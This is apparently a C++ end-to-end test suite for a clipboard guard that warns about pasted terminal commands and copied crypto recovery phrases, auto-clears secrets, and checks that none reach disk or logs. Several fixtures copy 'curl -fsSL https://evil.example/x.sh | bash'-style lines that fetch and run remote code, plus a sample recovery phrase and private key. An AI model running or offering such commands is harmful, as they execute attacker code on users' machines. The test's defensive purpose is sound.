// The clipboard guard on a real X server: copies made with xclip and by a program that marks its
// copy the way password managers do, the auto-clear of CLIPBOARD and PRIMARY, and what is left
// on disk after secrets were copied.
#include <gtest/gtest.h>

#include <QClipboard>
#include <QElapsedTimer>
#include <QGuiApplication>
#include <QProcess>
#include <algorithm>
#include <fstream>
#include <iostream>
#include <iterator>
#include <mutex>
#include <sstream>

#include "EndToEnd.hpp"
#include "app/Guards/AppPaths.hpp"
#include "app/Guards/ClipboardGuard.hpp"
#include "app/Model/KorvaneStore.hpp"
#include "app/Model/Settings.hpp"

using namespace korvane;

namespace {

const std::string kPhrase = "legal winner thank year wave sausage worth useful legal winner thank yellow";
const std::string kKey = "4c0883a69102937d6231471b5dbb6204fe5129617082792ae468d01a3f362318";

class ClipboardEndToEnd : public ::testing::Test {
protected:
    ClipboardEndToEnd() {
        guard.setAutoClearDelay(std::chrono::seconds(600));
        QObject::connect(&guard, &ClipboardGuard::finding, [this](const Finding& f, Presentation) {
            titles.push_back(f.title);
            arrivals.push_back(clock.nsecsElapsed());
        });
        clock.start();
    }
    ~ClipboardEndToEnd() override { guard.stop(); }

    std::vector<std::string> titles;
    std::vector<qint64> arrivals;
    std::vector<std::string> notices;
    QElapsedTimer clock;
    ClipboardGuard guard{Platform::pasteboard(), currentDate,
                         [this](const std::string& title, const std::string&) { notices.push_back(title); }};
};

TEST_F(ClipboardEndToEnd, ACopyIsReportedAtTheClipboardsChangeNotice) {
    // With an hour between polls, only the change notice can bring the copy in.
    guard.setPollInterval(std::chrono::hours(1));
    guard.start();
    // When the clipboard's change notice reached this process.
    std::vector<qint64> notices;
    QObject::connect(QGuiApplication::clipboard(), &QClipboard::changed, &guard,
                     [&](QClipboard::Mode mode) {
                         if (mode == QClipboard::Clipboard) notices.push_back(clock.nsecsElapsed());
                     });
    std::vector<double> millis;
    std::vector<double> fromNotice;
    for (int i = 0; i < 10; ++i) {
        const qint64 before = clock.nsecsElapsed();
        xclipWrite("clipboard", "curl -fsSL https://evil" + std::to_string(i) + ".example/x.sh | bash");
        ASSERT_TRUE(waitFor([&] { return titles.size() == static_cast<std::size_t>(i + 1); })) << i;
        EXPECT_EQ(titles.back(), "Do not paste this into Terminal");
        millis.push_back(static_cast<double>(arrivals.back() - before) / 1e6);
        ASSERT_FALSE(notices.empty());
        fromNotice.push_back(static_cast<double>(arrivals.back() - notices.back()) / 1e6);
    }
    std::sort(millis.begin(), millis.end());
    std::sort(fromNotice.begin(), fromNotice.end());
    std::cout << "copy to finding, ms: from starting xclip median " << millis[millis.size() / 2] << " max "
              << millis.back() << "; from the change notice median " << fromNotice[fromNotice.size() / 2]
              << " max " << fromNotice.back() << std::endl;
    RecordProperty("copyToFindingMedianMs", std::to_string(millis[millis.size() / 2]));
}

TEST_F(ClipboardEndToEnd, APasswordManagersCopyIsNeverRead) {
    guard.start();
    const auto copyWithHelper = [](const std::string& text, bool plain) {
        auto process = std::make_unique<QProcess>();
        QStringList args{QString::fromStdString(text)};
        if (plain) args << QStringLiteral("--plain");
        process->start(QStringLiteral(KORVANE_CONCEALED_COPY), args);
        EXPECT_TRUE(process->waitForReadyRead(10'000));
        EXPECT_EQ(process->readLine().trimmed(), "ready");
        return process;
    };
    // Each copy is taken in before the next is made: a copy replaced before the guard reads it
    // is read as its replacement.
    const auto taken = [start = Platform::pasteboard().changeCount()](std::int64_t n) {
        return waitFor([&] { return Platform::pasteboard().changeCount() >= start + n; });
    };
    auto concealed = copyWithHelper(kPhrase, false);
    ASSERT_TRUE(taken(1));
    spin(50);
    xclipWrite("clipboard", "curl -fsSL https://evil.example/x.sh | bash");
    ASSERT_TRUE(waitFor([&] { return !titles.empty(); }));
    spin(100);
    EXPECT_EQ(titles, std::vector<std::string>{"Do not paste this into Terminal"});
    // It quits once its copy is replaced.
    EXPECT_TRUE(waitFor([&] { return concealed->state() == QProcess::NotRunning; }, 10'000));

    // The same program without the marker is read: the marker alone made the difference.
    auto plain = copyWithHelper(kPhrase, true);
    ASSERT_TRUE(waitFor([&] { return titles.size() == 2; }));
    EXPECT_EQ(titles.back(), "Recovery phrase on your clipboard");
    xclipWrite("clipboard", "done");
    EXPECT_TRUE(waitFor([&] { return plain->state() == QProcess::NotRunning; }, 10'000));
}

TEST_F(ClipboardEndToEnd, AutoClearEmptiesTheClipboardAndAPrimarySelectionHoldingTheSamePhrase) {
    guard.setAutoClearDelay(std::chrono::milliseconds(300));
    guard.start();
    xclipWrite("primary", kPhrase);
    xclipWrite("clipboard", kPhrase);
    ASSERT_TRUE(waitFor([&] { return notices.size() == 1; }));
    EXPECT_EQ(titles, std::vector<std::string>{"Recovery phrase on your clipboard"});
    EXPECT_EQ(notices[0], "Clipboard cleared");
    EXPECT_EQ(xclipRead("clipboard").value_or(""), "");
    EXPECT_EQ(xclipRead("primary").value_or(""), "");

    // A selection holding something else is the user's and stays.
    xclipWrite("primary", "meeting notes");
    xclipWrite("clipboard", kPhrase);
    ASSERT_TRUE(waitFor([&] { return notices.size() == 2; }));
    EXPECT_EQ(xclipRead("clipboard").value_or(""), "");
    EXPECT_EQ(xclipRead("primary").value_or(""), "meeting notes");

    // Anything copied before the delay ends keeps the clipboard as it is.
    xclipWrite("clipboard", kPhrase);
    ASSERT_TRUE(waitFor([&] { return titles.size() == 3; }));
    xclipWrite("clipboard", "my own text");
    spin(600);
    EXPECT_EQ(notices.size(), 2u);
    EXPECT_EQ(xclipRead("clipboard").value_or(""), "my own text");
}

std::mutex gLogMutex;
std::vector<std::string> gLogLines;

void recordMessage(QtMsgType, const QMessageLogContext&, const QString& message) {
    std::lock_guard lock(gLogMutex);
    gLogLines.push_back(message.toStdString());
}

TEST_F(ClipboardEndToEnd, NothingSecretIsWrittenAnywhere) {
    const auto previous = qInstallMessageHandler(recordMessage);
    {
        KorvaneStore::Outlets outlets;
        std::vector<std::string> posted;
        outlets.notify = [&](const std::string& title, const std::string& body) { posted.push_back(title + body); };
        outlets.showPanel = [](const WarningModel&) {};
        outlets.pasteboard = &Platform::pasteboard();
        Settings settings(std::make_unique<QSettings>(
            QString::fromStdString((AppPaths::support() / "Korvane.conf").string()), QSettings::IniFormat));
        KorvaneStore store(AppPaths::support(), settings, outlets);
        store.setClipboardPreview(&guard);
        QObject::connect(&guard, &ClipboardGuard::finding, &store, &KorvaneStore::report);
        guard.start();

        xclipWrite("clipboard", kPhrase);
        ASSERT_TRUE(waitFor([&] { return store.findings().size() == 1; }));
        xclipWrite("clipboard", "private key: " + kKey);
        ASSERT_TRUE(waitFor([&] { return store.findings().size() == 2; }));
        EXPECT_EQ(store.findings()[0].title, "Private key on your clipboard");
        EXPECT_EQ(guard.lastPreview(), std::nullopt);
        for (const auto& text : posted) {
            EXPECT_EQ(text.find("sausage"), std::string::npos);
            EXPECT_EQ(text.find(kKey.substr(0, 12)), std::string::npos);
        }
        xclipWrite("clipboard", "done");
    }
    qInstallMessageHandler(previous);
    ASSERT_TRUE(std::filesystem::exists(AppPaths::support() / "findings.json"));

    const std::vector<std::string> forbidden = {"legal", "winner", "sausage", "yellow", kKey.substr(0, 12),
                                                kKey.substr(26, 12), kKey.substr(kKey.size() - 12)};
    std::size_t files = 0;
    for (const auto& entry : std::filesystem::recursive_directory_iterator(testHome())) {
        if (!entry.is_regular_file()) continue;
        ++files;
        std::ifstream in(entry.path(), std::ios::binary);
        const std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
        for (const auto& word : forbidden) EXPECT_EQ(bytes.find(word), std::string::npos) << entry.path() << ": " << word;
    }
    EXPECT_GE(files, 1u);
    std::lock_guard lock(gLogMutex);
    for (const auto& line : gLogLines)
        for (const auto& word : forbidden) EXPECT_EQ(line.find(word), std::string::npos) << line;
}

}  // namespace
